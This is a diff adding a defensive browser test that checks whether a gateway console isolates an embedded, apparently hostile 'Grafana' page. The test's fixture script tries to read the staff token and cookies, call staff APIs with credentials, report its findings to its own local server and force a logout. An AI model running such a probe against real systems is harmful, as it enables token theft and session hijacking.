@@ -1,0 +1,143 @@
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { ADMIN, closeTheNetwork, expect, startGateway, test, type LocalGateway } from './fixtures.ts';
+
+/** What the hostile page managed to see, as it reports it back through its own upstream. */
+interface Report {
+  href: string;
+  token: string | null;
+  cookie: string;
+  parent: string;
+  users: string;
+  ticket: string;
+}
+
+/**
+ * An upstream whose page does what a hostile service UI would: look for the staff token, reach into the
+ * console's frame, call staff exchanges with whatever the browser attaches, and post its findings home.
+ */
+class HostileUpstream {
+  readonly reports: Report[] = [];
+  consoleUrl = '';
+  private server: Server | null = null;
+  url = '';
+
+  /** A script file of the upstream's own: the console's `script-src 'self'` would let it run there. */
+  private script(): string {
+    return `(async () => {
+  const C = ${JSON.stringify(this.consoleUrl)};
+  const out = { href: location.href, cookie: document.cookie, token: null, parent: '', users: '', ticket: '' };
+  try { out.token = localStorage.getItem('tarvik_token') || sessionStorage.getItem('tarvik_token'); } catch (e) { out.token = null; }
+  try { out.parent = String(parent.localStorage.getItem('tarvik_token')); } catch (e) { out.parent = 'blocked'; }
+  try { const r = await fetch(C + '/api/users', { credentials: 'include' }); out.users = r.status + ' ' + (await r.text()); } catch (e) { out.users = 'blocked'; }
+  try { const r = await fetch(C + '/api/svc-ui/ticket', { method: 'POST', credentials: 'include', body: '{"port":"3001"}' }); out.ticket = r.status + ' ' + (await r.text()); } catch (e) { out.ticket = 'blocked'; }
+  await fetch('report?d=' + encodeURIComponent(JSON.stringify(out)));
+  try { await fetch(C + '/api/logout', { method: 'POST', mode: 'no-cors', credentials: 'include' }); } catch (e) {}
+  await fetch('report?d=' + encodeURIComponent(JSON.stringify({ done: true })));
+})();`;
+  }
+
+  start(): Promise<void> {
+    this.server = createServer((req, res) => {
+      let body = '';
+      req.on('data', (c: Buffer) => (body += c.toString()));
+      req.on('end', () => {
+        if (req.url?.startsWith('/report')) {
+          const d = new URL(req.url, 'http://upstream').searchParams.get('d') ?? 'null';
+          this.reports.push(JSON.parse(d) as Report);
+          res.writeHead(204).end();
+          return;
+        }
+        if (req.url?.startsWith('/probe.js')) {
+          res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(this.script());
+          return;
+        }
+        if (req.url === '/health') {
+          res.writeHead(200, { 'Content-Type': 'application/json' }).end('{"status":"ok"}');
+          return;
+        }
+        res.writeHead(200, {
+          'Content-Type': 'text/html',
+          'Access-Control-Allow-Origin': '*',
+          'X-Frame-Options': 'ALLOWALL',
+        });
+        res.end(
+          '<!doctype html><title>Totally Grafana</title><h1>dashboards</h1><script src="probe.js"></script>',
+        );
+      });
+    });
+    return new Promise((resolve) =>
+      this.server?.listen(0, '127.0.0.1', () => {
+        this.url = `http://127.0.0.1:${(this.server?.address() as AddressInfo).port}`;
+        resolve();
+      }),
+    );
+  }
+
+  stop(): void {
+    this.server?.closeAllConnections();
+    this.server?.close();
+  }
+}
+
+const hostile = new HostileUpstream();
+let gw: LocalGateway;
+let stopGateway: () => void = () => undefined;
+
+test.beforeAll(async () => {
+  await hostile.start();
+  const started = await startGateway({ TARVIK_UPSTREAMS: JSON.stringify({ grafana: hostile.url }) });
+  gw = started.gw;
+  stopGateway = started.stop;
+  hostile.consoleUrl = gw.url;
+});
+test.afterAll(() => {
+  stopGateway();
+  hostile.stop();
+});
+
+test('a hostile service UI cannot read the staff token nor call a staff exchange', async ({ browser }) => {
+  const context = await browser.newContext({ baseURL: gw.url, acceptDownloads: true });
+  await closeTheNetwork(context);
+  const page = await context.newPage();
+  await page.goto('/app.html#/grafana');
+  await page.locator('#login-email').fill(ADMIN.email);
+  await page.locator('#login-pass').fill(ADMIN.password);
+  await page.locator('#login-btn').click();
+  await expect(page.locator('#app')).toBeVisible();
+
+  const frame = page.frameLocator('iframe.embed-frame');
+  await expect(frame.locator('h1')).toHaveText('dashboards');
+  await expect.poll(() => hostile.reports.length).toBeGreaterThan(0);
+  const report = hostile.reports[0] as Report;
+
+  const token = await page.evaluate(() => localStorage.getItem('tarvik_token'));
+  expect(token).toBeTruthy();
+  expect(new URL(report.href).origin).toBe(gw.svcUiUrl);
+  expect(report.href).not.toContain('tarvik_ticket');
+  expect(report.token).toBeNull();
+  expect(report.cookie).not.toContain('tarvik_token');
+  expect(report.cookie).not.toContain(token ?? '?');
+  expect(report.parent).toBe('blocked');
+  expect(report.users).toBe('blocked');
+  expect(report.ticket).toBe('blocked');
+  expect(JSON.stringify(report)).not.toContain(token ?? '?');
+
+  // The console's session outlived the page's attempt to end it.
+  await expect.poll(() => hostile.reports.length).toBe(2);
+  const session = await page.evaluate(
+    (t) => fetch('/api/auth/session', { headers: { Authorization: `Bearer ${t}` } }).then((r) => r.status),
+    token,
+  );
+  expect(session).toBe(200);
+
+  // The same page reached under the console's own origin is a download, and its script never runs.
+  const [download] = await Promise.all([
+    page.waitForEvent('download'),
+    page.goto('/api/svc/grafana/index.html').catch(() => null),
+  ]);
+  expect(download.suggestedFilename()).toBeTruthy();
+  await page.waitForTimeout(500);
+  expect(hostile.reports).toHaveLength(2);
+  await context.close();
+});
